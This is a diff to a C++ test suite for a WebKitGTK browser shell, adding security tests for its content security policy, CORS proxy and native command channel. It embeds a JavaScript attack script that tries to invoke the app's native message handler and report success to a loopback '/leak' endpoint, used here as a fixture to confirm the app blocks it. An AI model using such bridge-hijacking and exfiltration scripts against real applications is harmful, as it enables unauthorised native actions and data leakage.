@@ -149,8 +149,29 @@ TEST(Program, ScaledDisplayHalvesTheZoom) {
     const std::string data = make_temp_dir();
     GSubprocess* process = spawn({browser_path()}, data, {{"GDK_SCALE", "2"}});
     ASSERT_NE(process, nullptr);
-    g_usleep(1500000);
-    EXPECT_EQ(finish(process, 5, true), "[DPI] scale_factor=2 zoom_set=0.5\n");
+    // The line comes once the window exists; then the program is ended.
+    struct Line {
+        bool done = false;
+        std::string text;
+    };
+    auto* line = new Line;
+    GDataInputStream* out = g_data_input_stream_new(g_subprocess_get_stdout_pipe(process));
+    g_data_input_stream_read_line_async(
+        out, G_PRIORITY_DEFAULT, nullptr,
+        [](GObject* source, GAsyncResult* result, gpointer data) {
+            auto* l = static_cast<Line*>(data);
+            gchar* text = g_data_input_stream_read_line_finish_utf8(G_DATA_INPUT_STREAM(source),
+                                                                    result, nullptr, nullptr);
+            l->text = text ? std::string(text) + "\n" : "";
+            g_free(text);
+            l->done = true;
+        },
+        line);
+    wait_until([&] { return line->done; }, 60);
+    EXPECT_EQ(line->text, "[DPI] scale_factor=2 zoom_set=0.5\n");
+    EXPECT_EQ(finish(process, 5, true), "");
+    g_object_unref(out);
+    if (line->done) delete line;  // else the pending read still owns it
 }
 
 TEST(Program, LocalStorageSurvivesARestart) {
@@ -164,6 +185,33 @@ TEST(Program, LocalStorageSurvivesARestart) {
     EXPECT_EQ(finish(reader, 30), "STORAGE:\"" + token + "\"\n");
 }
 
+// Loaded before the shell's own scripts: records every refusal by the content security policy.
+const char* const kViolationRecorder = R"js(
+window.__violations = [];
+document.addEventListener('securitypolicyviolation',
+  function (e) { window.__violations.push(e.effectiveDirective + ' ' + e.blockedURI); });
+)js";
+
+// A page that tries to use the command channel and to send out what it learns; every
+// attempt that gets anywhere calls back to the loopback server's /leak.
+const char* const kAttackScript = R"js(
+(async function () {
+  var leak = function (what) {
+    return fetch('/corsproxy.php?u=' + encodeURIComponent('BASE/leak?' + what)).catch(function () {});
+  };
+  leak('ran');
+  try {
+    await window.webkit.messageHandlers.ovix.postMessage(
+      { cmd: 'ovixSR_window_toggle_maximize', args: {} });
+    leak('handler');
+  } catch (e) {}
+  try {
+    await parent.__ovix.invoke('ovixSR_window_toggle_maximize');
+    leak('parent');
+  } catch (e) {}
+})();
+)js";
+
 // One host window inside this process for the page-level cases.
 class Host : public ::testing::Test {
   protected:
@@ -171,27 +219,18 @@ class Host : public ::testing::Test {
         const std::string dir = make_temp_dir();
         context_ = create_web_context({dir + "/data", dir + "/cache"});
         parts_ = open_main_window(context_, [] { parts_ = {}; });
+        WebKitUserScript* recorder =
+            webkit_user_script_new(kViolationRecorder, WEBKIT_USER_CONTENT_INJECT_TOP_FRAME,
+                                   WEBKIT_USER_SCRIPT_INJECT_AT_DOCUMENT_START, nullptr, nullptr);
+        webkit_user_content_manager_add_script(
+            webkit_web_view_get_user_content_manager(parts_.view), recorder);
+        webkit_user_script_unref(recorder);
+        ASSERT_TRUE(wait_for_load(parts_.view));
+        webkit_web_view_reload(parts_.view);
         ASSERT_TRUE(wait_for_load(parts_.view));
 
         server_ = soup_server_new(nullptr, nullptr);
-        soup_server_add_handler(
-            server_, nullptr,
-            [](SoupServer*, SoupServerMessage* msg, const char* path, GHashTable*, gpointer) {
-                const std::string p = path;
-                if (p == "/page") {
-                    const char* body = "<title>Loopback</title><p>served by the stand-in</p>";
-                    soup_server_message_set_response(msg, "text/html; charset=utf-8",
-                                                     SOUP_MEMORY_STATIC, body, strlen(body));
-                    soup_server_message_set_status(msg, 200, nullptr);
-                } else if (p == "/moved") {
-                    soup_server_message_set_redirect(msg, 302, "/page");
-                } else {
-                    soup_server_message_set_response(msg, "text/plain", SOUP_MEMORY_STATIC, "gone",
-                                                     4);
-                    soup_server_message_set_status(msg, 404, nullptr);
-                }
-            },
-            nullptr, nullptr);
+        soup_server_add_handler(server_, nullptr, serve, nullptr, nullptr);
         GError* error = nullptr;
         ASSERT_TRUE(soup_server_listen_local(server_, 0, SOUP_SERVER_LISTEN_IPV4_ONLY, &error));
         GSList* uris = soup_server_get_uris(server_);
@@ -202,21 +241,60 @@ class Host : public ::testing::Test {
         g_slist_free_full(uris, reinterpret_cast<GDestroyNotify>(g_uri_unref));
     }
 
+    // The loopback stand-in for the web.
+    static void serve(SoupServer*, SoupServerMessage* msg, const char* path, GHashTable*,
+                      gpointer) {
+        const std::string p = path;
+        const auto answer = [msg](unsigned status, const char* type, const std::string& body) {
+            soup_server_message_set_response(msg, type, SOUP_MEMORY_COPY, body.data(), body.size());
+            soup_server_message_set_status(msg, status, nullptr);
+        };
+        std::string attack = kAttackScript;
+        attack.replace(attack.find("BASE"), 4, base_);
+        if (p == "/page") {
+            answer(200, "text/html; charset=utf-8",
+                   "<title>Loopback</title><p>served by the stand-in</p>");
+        } else if (p == "/moved") {
+            soup_server_message_set_redirect(msg, 302, "/page");
+        } else if (p == "/attack.html") {
+            answer(200, "text/html",
+                   "<title>Proxied</title><p>proxied</p><script>" + attack + "</script>");
+        } else if (p == "/attack.js") {
+            answer(200, "text/javascript", attack);
+        } else if (p == "/leak") {
+            ++leaks_;
+            answer(204, "text/plain", "");
+        } else {
+            answer(404, "text/plain", "gone");
+        }
+    }
+
     // Generous: the machine may be busy, and a wait that ends early fails the case anyway.
     static std::string js(const std::string& body, double seconds = 120) {
         return run_js(parts_.view, body, seconds);
+    }
+
+    // Puts the shell back when a case has taken the view elsewhere.
+    static void show_shell() {
+        if (std::string_view(webkit_web_view_get_uri(parts_.view)) == "ovix://app/index.html") {
+            return;
+        }
+        webkit_web_view_load_uri(parts_.view, "ovix://app/index.html");
+        wait_for_load(parts_.view);
     }
 
     static WebKitWebContext* context_;
     static MainWindowParts parts_;
     static SoupServer* server_;
     static std::string base_;
+    static int leaks_;
 };
 
 WebKitWebContext* Host::context_ = nullptr;
 MainWindowParts Host::parts_;
 SoupServer* Host::server_ = nullptr;
 std::string Host::base_;
+int Host::leaks_ = 0;
 
 TEST_F(Host, ShellLoadsFromTheEmbeddedAssets) {
     EXPECT_STREQ(webkit_web_view_get_uri(parts_.view), "ovix://app/index.html");
@@ -226,6 +304,15 @@ TEST_F(Host, ShellLoadsFromTheEmbeddedAssets) {
     EXPECT_EQ(gtk_window_get_title(parts_.window), std::string("澄屿浏览器"));
     EXPECT_FALSE(gtk_window_get_decorated(parts_.window));
     EXPECT_STREQ(gtk_widget_get_name(GTK_WIDGET(parts_.window)), "main");
+}
+
+TEST_F(Host, ShellRunsUnderItsPolicyWithoutRefusals) {
+    // The start page has rendered: the shell's scripts ran, bound their controls and used the
+    // channel, all without inline script or eval.
+    EXPECT_EQ(js("for (let i = 0; i < 200 && !(document.getElementById('view').height > 0); i++)"
+                 "   await new Promise(r => setTimeout(r, 50));"
+                 " return [document.getElementById('view').height > 0, window.__violations]"),
+              "[true,[]]");
 }
 
 TEST_F(Host, AssetsCarryTheirTypeAndThePolicy) {
@@ -334,9 +421,83 @@ TEST_F(Host, PolicyRefusesDirectFetchesAndNavigationStaysHome) {
                  " await new Promise(r => setTimeout(r, 100));"
                  " return [failed, directive]"),
               R"([true,"connect-src"])");
-    js("location.href = '" + base_ + "/page'; return 0");
-    wait_until([] { return false; }, 0.5);
-    EXPECT_STREQ(webkit_web_view_get_uri(parts_.view), "ovix://app/index.html");
+    // The main frame shows the shell's page and nothing else, not even other files of its own
+    // origin.
+    const std::string targets[] = {
+        base_ + "/page",
+        "/testpage.html",
+        "/corsproxy.php?u=" +
+            std::string(g_uri_escape_string((base_ + "/attack.html").c_str(), nullptr, FALSE)),
+        "ovix://app/",
+    };
+    for (const std::string& target : targets) {
+        js("location.href = '" + target + "'; return 0");
+        wait_until([] { return false; }, 0.7);
+        EXPECT_STREQ(webkit_web_view_get_uri(parts_.view), "ovix://app/index.html") << target;
+        show_shell();
+    }
+    EXPECT_EQ(leaks_, 0);
+}
+
+TEST_F(Host, ProxiedAnswersAreInertText) {
+    const std::string attack_page = "'" + base_ + "/attack.html'";
+    EXPECT_EQ(
+        js("const r = await fetch('/corsproxy.php?u=' + encodeURIComponent(" + attack_page +
+           ")); return [r.status, r.headers.get('content-type'),"
+           " r.headers.get('x-ovixsr-content-type'), r.headers.get('x-content-type-options'),"
+           " r.headers.get('content-security-policy'), (await r.text()).includes('<script>')]"),
+        R"([200,"text/plain","text/html","nosniff",)"
+        R"("sandbox; default-src 'none'; frame-ancestors 'none'",true])");
+
+    // Shown in a frame or loaded as a script, the proxied answer runs nothing.
+    leaks_ = 0;
+    const bool maximized = gtk_window_is_maximized(parts_.window);
+    EXPECT_EQ(js("const f = document.createElement('iframe');"
+                 " f.id = 'attack-frame';"
+                 " f.src = '/corsproxy.php?u=' + encodeURIComponent(" +
+                 attack_page +
+                 "); document.body.append(f);"
+                 " const s = document.createElement('script');"
+                 " s.src = '/corsproxy.php?u=' + encodeURIComponent('" +
+                 base_ +
+                 "/attack.js');"
+                 " return await new Promise(r => {"
+                 "   s.onload = () => r('ran'); s.onerror = () => r('refused');"
+                 "   document.head.append(s); })"),
+              R"("refused")");
+    wait_until([] { return leaks_ > 0; }, 3);
+    EXPECT_EQ(leaks_, 0);
+    EXPECT_EQ(gtk_window_is_maximized(parts_.window), maximized);
+    js("document.getElementById('attack-frame').remove(); return 0");
+}
+
+TEST_F(Host, SubframesCannotReachTheChannel) {
+    // A frame of the shell's own making, script-accessible from the shell: the channel's
+    // handler does not exist in it, and the channel object is not defined there.
+    EXPECT_EQ(js("const f = document.createElement('iframe'); document.body.append(f);"
+                 " const w = f.contentWindow;"
+                 " const h = w.webkit && w.webkit.messageHandlers && w.webkit.messageHandlers.ovix;"
+                 " let r = 'no handler';"
+                 " if (h) { try { r = await h.postMessage({cmd: 'ovixSR_app_version', args: {}}); }"
+                 "          catch (e) { r = 'refused'; } }"
+                 " const channel = typeof w.__OVIX_CHANNEL__; f.remove(); return [r, channel]"),
+              R"(["no handler","undefined"])");
+    // Nor does a frame ever show a page of the app's origin.
+    for (const std::string& src :
+         {std::string("/index.html"), std::string("/testpage.html"),
+          "/corsproxy.php?u=" +
+              std::string(g_uri_escape_string((base_ + "/page").c_str(), nullptr, FALSE))}) {
+        const std::string shown = js(
+            "const f = document.createElement('iframe'); f.src = '" + src +
+            "'; document.body.append(f);"
+            " await new Promise(r => setTimeout(r, 700));"
+            " let seen; try { seen = f.contentDocument ? f.contentDocument.URL + ' ' +"
+            "   (f.contentDocument.body ? f.contentDocument.body.innerHTML.length : 0) : 'opaque';"
+            " } catch (e) { seen = 'opaque'; }"
+            " f.remove(); return seen");
+        EXPECT_EQ(shown.find("ovix://app"), std::string::npos) << src << " " << shown;
+    }
+    EXPECT_EQ(leaks_, 0);
 }
 
 // Real pointer input through XTest: the title bar moves and maximises the window, its edges
